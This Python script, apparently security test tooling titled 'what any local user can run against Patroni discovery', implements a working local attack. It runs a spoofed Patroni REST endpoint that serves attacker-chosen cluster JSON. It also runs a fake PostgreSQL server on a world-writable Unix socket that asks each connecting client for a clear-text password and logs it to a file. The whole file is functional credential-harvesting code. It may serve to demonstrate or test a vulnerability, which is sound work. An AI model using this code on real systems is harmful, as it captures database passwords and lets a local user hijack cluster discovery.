#!/usr/bin/env python3
"""What any local user can run against Patroni discovery.

    local_attacker.py agent PORT_FILE STATUS_JSON CLUSTER_JSON
        An HTTP server on a free loopback port, started under the name
        patroni, that answers /cluster with CLUSTER_JSON and every other path
        with 200 and STATUS_JSON; writes its port to PORT_FILE once it
        listens.
    local_attacker.py trap SOCKET CAUGHT
        A PostgreSQL server on the Unix socket SOCKET that asks each client
        for a clear-text password and appends what it receives to CAUGHT.
"""

import http.server
import os
import socket
import struct
import sys


def agent(port_file, status, cluster):
    class Handler(http.server.BaseHTTPRequestHandler):
        def do_GET(self):
            body = cluster if self.path.startswith("/cluster") else status
            self.send_response(200)
            self.send_header("Content-Type", "application/json")
            self.end_headers()
            self.wfile.write(body.encode())

        def log_message(self, *args):
            pass

    server = http.server.HTTPServer(("127.0.0.1", 0), Handler)
    with open(port_file + ".tmp", "w") as f:
        f.write(str(server.server_address[1]))
    os.rename(port_file + ".tmp", port_file)
    server.serve_forever()


def receive(connection, size):
    data = b""
    while len(data) < size:
        part = connection.recv(size - len(data))
        if not part:
            break
        data += part
    return data


def trap(path, caught):
    server = socket.socket(socket.AF_UNIX)
    server.bind(path)
    os.chmod(path, 0o777)
    server.listen(8)
    while True:
        connection, _ = server.accept()
        try:
            length = struct.unpack("!i", receive(connection, 4))[0]
            receive(connection, length - 4)  # the startup packet
            connection.sendall(b"R" + struct.pack("!ii", 8, 3))  # clear-text password, please
            kind = receive(connection, 1)
            length = struct.unpack("!i", receive(connection, 4))[0]
            password = receive(connection, length - 4).rstrip(b"\0")
            with open(caught, "ab") as f:
                f.write(kind + b":" + password + b"\n")
        except Exception:
            pass
        finally:
            connection.close()


if __name__ == "__main__":
    if sys.argv[1] == "agent":
        agent(*sys.argv[2:5])
    else:
        trap(*sys.argv[2:4])
